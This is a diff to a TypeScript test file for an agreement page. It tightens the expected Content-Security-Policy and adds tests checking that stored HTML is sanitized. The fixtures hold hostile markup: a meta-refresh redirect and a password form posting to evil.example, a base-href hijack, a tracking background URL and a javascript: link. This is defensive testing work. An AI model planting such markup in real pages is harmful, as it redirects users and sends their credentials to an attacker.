@@ -56,7 +56,7 @@ describe('agreement page', () => {
     expect(res.statusCode).toBe(200)
     expect(res.headers['content-type']).toBe('text/html; charset=utf-8')
     expect(res.headers['content-security-policy']).toBe(
-      "default-src 'none'; style-src 'unsafe-inline'; img-src 'self' data:",
+      "default-src 'none'; style-src 'unsafe-inline'; img-src 'self' data:; form-action 'none'; base-uri 'none'",
     )
     expect(res.body).toMatch(/<meta name="viewport" content="width=device-width[^"]*">/)
     expect(res.body).toContain(`<title>${heading}</title>`)
@@ -73,6 +73,37 @@ describe('agreement page', () => {
     t.db.prepare('DELETE FROM agreements WHERE id = 50').run()
     expect(res.body).toContain('<h1>A&amp;B &lt;script&gt;</h1>')
     expect(res.body).not.toContain('<script>')
+  })
+
+  describe('with stored HTML that leads elsewhere', () => {
+    const pageWith = async (content: string) => {
+      t.db.prepare("INSERT INTO agreements (id, title, entry, content) VALUES (51, '协议', '', ?)").run(content)
+      try {
+        const res = await openPage('?id=51')
+        expect(res.headers['content-security-policy']).toMatch(/; form-action 'none'; base-uri 'none'$/)
+        return /<main>\n<h1>协议<\/h1>\n([\s\S]*)\n<\/main>/.exec(res.body)![1]
+      } finally {
+        t.db.prepare('DELETE FROM agreements WHERE id = 51').run()
+      }
+    }
+
+    it.each([
+      ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>', '<p>正文</p>'],
+      [
+        'a form',
+        '<form action="https://evil.example/steal" method="post"><p>密码</p><input name="pw"><button formaction="https://evil.example/">提交</button></form>',
+        '<p>密码</p>提交',
+      ],
+      ['a base address', '<base href="https://evil.example/"><a href="/steal">链接</a>', '<a>链接</a>'],
+      [
+        'styles and links, kept as rich text keeps them',
+        '<p style="color: red; position: fixed; inset: 0; background: url(https://evil.example/t.gif)">正文</p><a href="https://example.com/a" target="_top">链接</a><a href="javascript:alert(1)">坏</a>',
+        // the shorthand background sets its colour too, which may stay
+        '<p style="color: red; background-color: transparent;">正文</p><a href="https://example.com/a">链接</a><a>坏</a>',
+      ],
+    ])('shows %s as rich text is shown', async (_, content, shown) => {
+      expect(await pageWith(content)).toBe(shown)
+    })
   })
 
   it.each(['?id=99', '?id=4abc', '?id=', '', '?id=04', '?id=-4', '?id=4&id=3', `?id=${'9'.repeat(30)}`])(
